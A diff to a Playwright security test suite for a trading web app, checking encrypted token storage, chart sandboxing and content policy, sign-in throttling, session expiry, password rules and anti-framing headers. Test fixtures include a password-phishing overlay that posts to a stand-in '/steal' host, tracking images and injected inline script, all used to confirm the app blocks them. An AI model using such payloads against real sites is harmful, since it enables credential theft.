@@ -1,7 +1,10 @@
 import type { BrowserContext, Page } from '@playwright/test';
 import { execFileSync } from 'node:child_process';
 import { recordOutcome } from '../bench/lib/record';
-import { control, expect, loginThroughForm, REST, test } from './support/sandbox';
+import { mkdtempSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { control, expect, loginThroughForm, received, REST, test } from './support/sandbox';
 import { snackBar, top } from './support/screen';
 
 const PASSWORD = 'demo123';
@@ -147,18 +150,24 @@ test('after a full session neither the password nor the token is readable in sto
   await top(page).getByRole('button', { name: 'Send' }).click();
   await expect(top(page).getByText('Is my deposit through?')).toBeVisible();
 
-  expect(leaks(await storedTexts(page, context), [PASSWORD, token]), 'during the session').toEqual([]);
+  const during = await storedTexts(page, context);
+  // The token is kept, as ciphertext.
+  expect(during.some(({ where }) => where.startsWith('IndexedDB corvanta-secure/entries/_authToken'))).toBe(
+    true,
+  );
+  expect(leaks(during, [PASSWORD, token]), 'during the session').toEqual([]);
 
   await top(page).getByRole('button', { name: 'Back' }).click();
   await tabs(page).getByText('Account').click();
   await menu(page).getByRole('button').filter({ hasText: 'Logout' }).click();
   await page.getByRole('dialog', { name: 'Logout' }).getByRole('button', { name: 'YES' }).click();
-  await expect(top(page).getByLabel('Username')).toBeVisible();
-  // Remembered, yet only as ciphertext.
-  await expect(top(page).getByLabel('Password')).toHaveValue(PASSWORD);
+  // The web build remembers the user name; the password is the browser's password manager's.
+  await expect(top(page).getByLabel('Username')).toHaveValue('demo');
+  await expect(top(page).getByLabel('Password')).toHaveValue('');
 
   const after = await storedTexts(page, context);
-  expect(after.some(({ where }) => where.startsWith('IndexedDB'))).toBe(true);
+  // The secure store went whole, its key with it.
+  expect(after.filter(({ where }) => where.startsWith('IndexedDB corvanta-secure'))).toEqual([]);
   expect(leaks(after, [PASSWORD, token]), 'after logout').toEqual([]);
   expect(
     consoleLines.filter((line) =>
@@ -224,7 +233,7 @@ test('bank details, a notification and a chat message carrying scripts run nothi
   expect(popups.filter((url) => url.startsWith('javascript:'))).toEqual([]);
 });
 
-test('a chart symbol that tries to end its script element stays a string in a sandboxed frame', async ({
+test("a chart symbol that tries to end its script element stays a string in the chart's sandboxed page", async ({
   page,
 }) => {
   const dialogs = watchDialogs(page);
@@ -241,24 +250,58 @@ test('a chart symbol that tries to end its script element stays a string in a sa
   const frame = top(page).locator('iframe[title="Chart"]');
   await expect(frame).toHaveCount(1);
   expect(await frame.getAttribute('sandbox')).toBe('allow-scripts');
-  const page_ = await page.evaluate(
-    (html) => {
-      const doc = new DOMParser().parseFromString(html, 'text/html');
-      const json = doc.querySelector('script[type="application/json"]');
-      return {
-        scripts: doc.querySelectorAll('script').length,
-        images: doc.querySelectorAll('img').length,
-        symbol: (JSON.parse(json?.textContent ?? '{}') as { symbol?: string }).symbol,
-      };
-    },
-    (await frame.getAttribute('srcdoc')) ?? '',
-  );
-  expect(page_).toEqual({ scripts: 3, images: 0, symbol });
-  const chart = page.frames().find((f) => f !== page.mainFrame() && f.url() === 'about:srcdoc');
+  expect(await frame.getAttribute('src')).toBe('chart.html');
+  await expect(top(page).frameLocator('iframe[title="Chart"]').locator('#tradingview_4418d')).toHaveCount(1);
+  const chart = page.frames().find((f) => f.url().endsWith('/chart.html'));
   expect(chart).toBeDefined();
+  const written = await chart!.evaluate(() => {
+    const json = document.querySelector('script[type="application/json"]');
+    return {
+      scripts: document.querySelectorAll('script').length,
+      images: document.querySelectorAll('img').length,
+      symbol: (JSON.parse(json?.textContent ?? '{}') as { symbol?: string }).symbol,
+    };
+  });
+  expect(written).toEqual({ scripts: 3, images: 0, symbol });
   expect(await chart!.evaluate(() => (window as Pwned).__pwned)).toBeUndefined();
   expect(await pwned(page)).toBeUndefined();
   expect(dialogs).toEqual([]);
+});
+
+test("the charting service's script runs only in the chart's page: the app's policy refuses it", async ({
+  page,
+}) => {
+  await page.goto('/');
+  await loginThroughForm(page, 'demo', PASSWORD);
+  await top(page).locator('.wl-row').first().click();
+  await expect(top(page).frameLocator('iframe[title="Chart"]').locator('#tradingview_4418d')).toHaveCount(1);
+  const chart = page.frames().find((f) => f.url().endsWith('/chart.html'))!;
+  const provider = await chart.evaluate(
+    () => document.querySelector<HTMLScriptElement>('script[src]')?.src ?? '',
+  );
+  expect(provider).toMatch(/^https:\/\/[^/]*tradingview\.com\//);
+  // Resolves with the directive that refused the script, or says that it ran.
+  const tryScript = (src: string | null) =>
+    new Promise<string>((resolve) => {
+      document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
+        once: true,
+      });
+      const script = document.createElement('script');
+      if (src) {
+        script.src = src;
+        script.onload = () => resolve('loaded');
+      } else script.textContent = "window.__pwned = 'inline'";
+      document.head.append(script);
+      if ((window as Pwned).__pwned) resolve('ran');
+    });
+  // The app's page refuses the provider; the chart's page refuses any other inline script.
+  expect(await page.evaluate(tryScript, provider)).toBe('script-src-elem');
+  expect(await chart.evaluate(tryScript, null)).toBe('script-src-elem');
+  expect(await chart.evaluate(() => (window as Pwned).__pwned)).toBeUndefined();
+  const policy = (await (await fetch(`${REST}/chart.html`)).headers.get('content-security-policy')) ?? '';
+  expect(policy).toContain(`script-src ${new URL(provider).origin} `);
+  const appPolicy = (await (await fetch(`${REST}/`)).headers.get('content-security-policy')) ?? '';
+  expect(appPolicy).not.toContain('tradingview');
 });
 
 test('a ledger bill named ../../x.pdf is saved as x.pdf', async ({ page }) => {
@@ -316,6 +359,337 @@ test('the page policy refuses a script from another origin, an inline script and
         `connect-src ${elsewhere}/api`,
       ]),
     );
+});
+
+const API = `${REST}/api/app/customer`;
+const alert = (page: Page) => page.getByRole('dialog', { name: 'Alert' });
+
+function signin(username: string, password: string): Promise<Response> {
+  return fetch(`${API}/auth/signin`, {
+    method: 'POST',
+    headers: { 'content-type': 'application/json' },
+    body: JSON.stringify({ username, password }),
+  });
+}
+
+/** Signs in through the form and gives the session's token, read from the reply. */
+async function loginForToken(page: Page, username = 'demo', password = PASSWORD): Promise<string> {
+  const reply = page.waitForResponse((r) => r.url().includes('/auth/signin'));
+  await loginThroughForm(page, username, password);
+  const token = ((await (await reply).json()) as { data: { access_token: string } }).data.access_token;
+  await expect(tabs(page)).toBeVisible();
+  return token;
+}
+
+const withToken = (token: string, path: string) =>
+  fetch(`${API}${path}`, { headers: { Authorization: `Bearer ${token}` } });
+
+test('a padded or upper-case user name counts against the same sign-in throttle, and one address is held back across names', async ({
+  page,
+}) => {
+  const spellings = ['demo', ' demo ', 'demo\t', 'DEMO'];
+  for (let i = 0; i < 10; i += 1) expect((await signin(spellings[i % 4], 'wrong')).status).toBe(401);
+  for (const name of spellings) expect((await signin(name, PASSWORD)).status, JSON.stringify(name)).toBe(429);
+  await page.goto('/');
+  await loginThroughForm(page, ' demo ', PASSWORD);
+  await expect(snackBar(page, 'error')).toHaveText(
+    'Too many failed attempts. Please try again in 15 minutes.',
+  );
+  await expect(tabs(page)).toHaveCount(0);
+
+  await control('reset', {});
+  for (let i = 0; i < 30; i += 1) expect((await signin(`guess${i}`, PASSWORD)).status).toBe(401);
+  expect((await signin('crypto', 'crypto123')).status).toBe(429);
+});
+
+test('logout forgets the token at once; the server ends the session once idle and refuses the token', async ({
+  page,
+}) => {
+  await page.goto('/');
+  const token = await loginForToken(page);
+  await tabs(page).getByText('Account').click();
+  await control('requests', undefined, 'DELETE');
+  await menu(page).getByRole('button').filter({ hasText: 'Logout' }).click();
+  await page.getByRole('dialog', { name: 'Logout' }).getByRole('button', { name: 'YES' }).click();
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  await page.reload();
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  // Whatever the app sent after the logout carried no session.
+  const after = (await received('/api/')) as unknown as { auth: { result: string } | null }[];
+  expect(after.filter((r) => r.auth?.result === 'ok')).toEqual([]);
+  // The contract has no logout call: the server ends the session after 30 minutes without a request.
+  expect((await withToken(token, '/profile')).status).toBe(200);
+  await control('customers/demo/sessions/idle', { minutes: 31 });
+  const refused = await withToken(token, '/profile');
+  expect(refused.status).toBe(403);
+  expect(((await refused.json()) as { message: string }).message).toBe(
+    'Your session has expired. Please log in again.',
+  );
+});
+
+test("a session left idle for 30 minutes ends: the next tap opens the login under the server's reason", async ({
+  page,
+}) => {
+  await page.goto('/');
+  await loginForToken(page);
+  await expect(top(page).locator('.wl-row').first()).toBeVisible();
+  await control('customers/demo/sessions/idle', { minutes: 31 });
+  await tabs(page).getByText('Trades').click();
+  await expect(alert(page)).toContainText('Your session has expired. Please log in again.');
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  await expect(tabs(page)).toHaveCount(0);
+});
+
+test('a 401 on requests that carried the token opens the login once, however many fail together', async ({
+  page,
+}) => {
+  const dialogs = watchDialogs(page);
+  await page.goto('/');
+  await loginForToken(page);
+  await expect(top(page).locator('.wl-row').first()).toBeVisible();
+  // As after a server restart that lost its sessions; the app's start sends several requests at once.
+  await control('sessions/forget', {});
+  await control('requests', undefined, 'DELETE');
+  await page.reload();
+  await expect(alert(page)).toContainText('Your session has ended. Please log in again.');
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  const failed = ((await received('/api/')) as unknown as { status: number }[]).filter(
+    (r) => r.status === 401,
+  );
+  expect(failed.length).toBeGreaterThan(1);
+  await expect(alert(page)).toHaveCount(1);
+  await alert(page).getByRole('button', { name: 'OK' }).click();
+  await expect(alert(page)).toHaveCount(0);
+  await expect(tabs(page)).toHaveCount(0);
+  await page.reload();
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  expect(dialogs).toEqual([]);
+});
+
+test("the password screen states the rules and refuses six spaces; a change ends the bill's address", async ({
+  page,
+}) => {
+  await page.goto('/');
+  const autocomplete = (label: string) =>
+    top(page).getByLabel(label, { exact: true }).getAttribute('autocomplete');
+  expect([await autocomplete('Username'), await autocomplete('Password')]).toEqual([
+    'username',
+    'current-password',
+  ]);
+  const token = await loginForToken(page);
+  const now = new Date();
+  const report = await fetch(`${API}/report/pdf`, {
+    method: 'POST',
+    headers: { Authorization: `Bearer ${token}`, 'content-type': 'application/json' },
+    body: JSON.stringify({
+      date_from: new Date(now.getTime() - 7 * 86400000).toISOString(),
+      date_to: now.toISOString(),
+    }),
+  });
+  const bill = ((await report.json()) as { data: { path: string } }).data.path;
+  expect((await fetch(bill)).status).toBe(200);
+
+  await tabs(page).getByText('Account').click();
+  await menu(page).getByRole('button').filter({ hasText: 'Change Password' }).click();
+  await expect(
+    top(page).getByText('At least 6 characters, not only spaces, and not your current password.'),
+  ).toBeVisible();
+  expect([
+    await autocomplete('Current Password'),
+    await autocomplete('New Password'),
+    await autocomplete('Confirm Password'),
+  ]).toEqual(['current-password', 'new-password', 'new-password']);
+  await top(page).getByLabel('Current Password', { exact: true }).fill(PASSWORD);
+  await top(page).getByLabel('New Password', { exact: true }).fill('      ');
+  await top(page).getByLabel('Confirm Password', { exact: true }).fill('      ');
+  await top(page).getByRole('button', { name: 'Change Password' }).click();
+  await expect(snackBar(page, 'error')).toHaveText('The new password cannot be only spaces');
+  expect((await fetch(bill)).status).toBe(200);
+
+  await top(page).getByLabel('New Password', { exact: true }).fill('demo456');
+  await top(page).getByLabel('Confirm Password', { exact: true }).fill('demo456');
+  await top(page).getByRole('button', { name: 'Change Password' }).click();
+  await expect(snackBar(page, 'success')).toBeVisible();
+  await expect(top(page).getByLabel('Username')).toBeVisible();
+  expect((await fetch(bill)).status).toBe(404);
+});
+
+test('on the web "Remember me" keeps the user name only, and a password an older build remembered is wiped at start', async ({
+  page,
+}) => {
+  await page.goto('/');
+  await page.getByLabel('Remember me').check();
+  await page.getByLabel('Username').fill('demo');
+  await page.getByLabel('Password').fill(PASSWORD);
+  await page.reload();
+  await expect(page.getByLabel('Username')).toHaveValue('demo');
+  await expect(page.getByLabel('Password')).toHaveValue('');
+
+  // What an older build left: the remembered password as an AES-GCM entry beside its key.
+  await page.evaluate(async (password) => {
+    const db = await new Promise<IDBDatabase>((resolve, reject) => {
+      const open = indexedDB.open('corvanta-secure', 1);
+      open.onupgradeneeded = () => {
+        open.result.createObjectStore('keys');
+        open.result.createObjectStore('entries');
+      };
+      open.onsuccess = () => resolve(open.result);
+      open.onerror = () => reject(open.error);
+    });
+    const key = await crypto.subtle.generateKey({ name: 'AES-GCM', length: 256 }, false, [
+      'encrypt',
+      'decrypt',
+    ]);
+    const iv = crypto.getRandomValues(new Uint8Array(12));
+    const data = await crypto.subtle.encrypt(
+      { name: 'AES-GCM', iv },
+      key,
+      new TextEncoder().encode(password),
+    );
+    const tx = db.transaction(['keys', 'entries'], 'readwrite');
+    tx.objectStore('keys').put(key, 'main');
+    tx.objectStore('entries').put({ iv, data }, '_password');
+    await new Promise((resolve) => (tx.oncomplete = resolve));
+    db.close();
+  }, PASSWORD);
+  expect((await storedTexts(page, page.context())).map((t) => t.where)).toContain(
+    'IndexedDB corvanta-secure/entries/_password',
+  );
+  await page.reload();
+  await expect(page.getByLabel('Username')).toHaveValue('demo');
+  await expect(page.getByLabel('Password')).toHaveValue('');
+  await expect
+    .poll(async () => (await storedTexts(page, page.context())).map((t) => t.where))
+    .not.toContain('IndexedDB corvanta-secure/entries/_password');
+});
+
+test('bank details cannot cover the deposit screen, show a form, or fetch a tracking image', async ({
+  page,
+}) => {
+  const foreign: string[] = [];
+  page.on('request', (request) => {
+    if (!request.url().startsWith(REST) && !request.url().startsWith('data:')) foreign.push(request.url());
+  });
+  const tracker = 'http://127.0.0.2:4999/pixel.gif';
+  const pixel = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
+  const overlay =
+    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
+    '<form action="http://127.0.0.2:4999/steal" method="post"><p>Please re-enter your password</p>' +
+    '<input type="password" name="pw"><button type="submit">Confirm</button></form>' +
+    '<iframe src="http://127.0.0.2:4999/frame"></iframe></div>';
+  await control(
+    'settings',
+    {
+      bank_details:
+        `<p class="page" id="root">Pay to <b>Corvanta Bank</b></p>${overlay}` +
+        `<img src="${tracker}" alt="t1"><img src="https://tracker.example/p.gif" alt="t2">` +
+        `<img src="${pixel}" alt="inline"><img src="${REST}/images/logo.png" alt="ours">`,
+    },
+    'PATCH',
+  );
+  await page.goto('/');
+  await loginForToken(page);
+  await tabs(page).getByText('Account').click();
+  await top(page).getByRole('button', { name: 'Deposit' }).click();
+  await expect(top(page).getByText('Corvanta Bank')).toBeVisible();
+  const details = top(page).locator('.rich-text');
+  expect(await details.locator('form, input, button, iframe, [style], [class], [id]').count()).toBe(0);
+  expect(
+    await details.locator('img').evaluateAll((images) => images.map((i) => i.getAttribute('alt'))),
+  ).toEqual(['inline', 'ours']);
+  // The screen's own fields stay on top and take the taps.
+  await top(page).getByLabel('Amount').fill('1500');
+  await expect(top(page).getByLabel('Amount')).toHaveValue('1500');
+  expect(foreign).toEqual([]);
+  // The page policy refuses an image from anywhere else too.
+  const directive = await page.evaluate(
+    (src) =>
+      new Promise<string>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
+          once: true,
+        });
+        const image = new Image();
+        image.onload = () => resolve('loaded');
+        image.src = src;
+      }),
+    tracker,
+  );
+  expect(directive).toBe('img-src');
+});
+
+test('a payment screenshot from the REST origin still shows under the narrowed image policy', async ({
+  page,
+}) => {
+  const png =
+    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
+  await page.goto('/');
+  await loginForToken(page);
+  await tabs(page).getByText('Account').click();
+  await top(page).getByRole('button', { name: 'Deposit' }).click();
+  await top(page).getByLabel('Amount').fill('1500');
+  await top(page).getByLabel('UTR/RRN').fill('UTR778899002');
+  const chooser = page.waitForEvent('filechooser');
+  await top(page).getByRole('button', { name: '+ Attachment' }).click();
+  await (
+    await chooser
+  ).setFiles({ name: 'shot.png', mimeType: 'image/png', buffer: Buffer.from(png, 'base64') });
+  await top(page).getByRole('button', { name: 'Submit' }).click();
+  await expect(snackBar(page, 'success')).toContainText('Deposit request submitted');
+  await menu(page).getByRole('button', { name: 'Payments' }).click();
+  await top(page).getByRole('listitem').filter({ hasText: 'UTR778899002' }).click();
+  const shot = page
+    .getByRole('dialog', { name: 'Payment Image' })
+    .getByRole('img', { name: 'Payment screenshot' });
+  await expect(shot).toBeVisible();
+  expect(await shot.getAttribute('src')).toMatch(new RegExp(`^${REST}/files/`));
+  await expect.poll(() => shot.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1);
+});
+
+test('the app cannot be framed by another site, and its pages carry the policy as a header', async ({
+  page,
+}) => {
+  const reply = await fetch(`${REST}/`);
+  expect(reply.headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
+  expect(reply.headers.get('x-frame-options')).toBe('DENY');
+  expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
+  expect(reply.headers.get('referrer-policy')).toBe('no-referrer');
+  const meta = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await reply.text())?.[1];
+  expect(reply.headers.get('content-security-policy')).toBe(`${meta}; frame-ancestors 'none'`);
+
+  await page.route('http://framer.example/', (route) =>
+    route.fulfill({ contentType: 'text/html', body: `<iframe id="app" src="${REST}/"></iframe>` }),
+  );
+  await page.goto('http://framer.example/');
+  await page.waitForLoadState('load');
+  const child = page.frames().find((f) => f !== page.mainFrame());
+  expect(child).toBeDefined();
+  expect(child!.url()).not.toBe(`${REST}/`);
+  expect(await child!.locator('#root').count()).toBe(0);
+});
+
+test('a production build refuses an http: REST origin or an http: or ws: feed address, saying why', async () => {
+  test.setTimeout(120_000);
+  const build = (env: Record<string, string>) => {
+    try {
+      execFileSync('npx', ['vite', 'build', '--logLevel', 'error', '--bypass-lock'], {
+        encoding: 'utf8',
+        stdio: ['ignore', 'pipe', 'pipe'],
+        env: { ...process.env, CORVANTA_OUT_DIR: mkdtempSync(join(tmpdir(), 'corvanta-refused-')), ...env },
+        timeout: 60_000,
+      });
+      return 'built';
+    } catch (error) {
+      return String((error as { stderr?: string }).stderr ?? error);
+    }
+  };
+  expect(build({ VITE_API_ORIGIN: 'http://api.broker.example' })).toContain(
+    'VITE_API_ORIGIN is http://api.broker.example: the REST origin must be https:',
+  );
+  for (const feed of ['http://feed.broker.example:1001', 'ws://feed.broker.example:1001']) {
+    expect(build({ VITE_API_ORIGIN: 'https://api.broker.example', VITE_FEED_URL: feed })).toContain(
+      `the feed address is ${feed}`,
+    );
+  }
 });
 
 test('the production dependencies have no high or critical advisory (npm audit --omit=dev)', async () => {
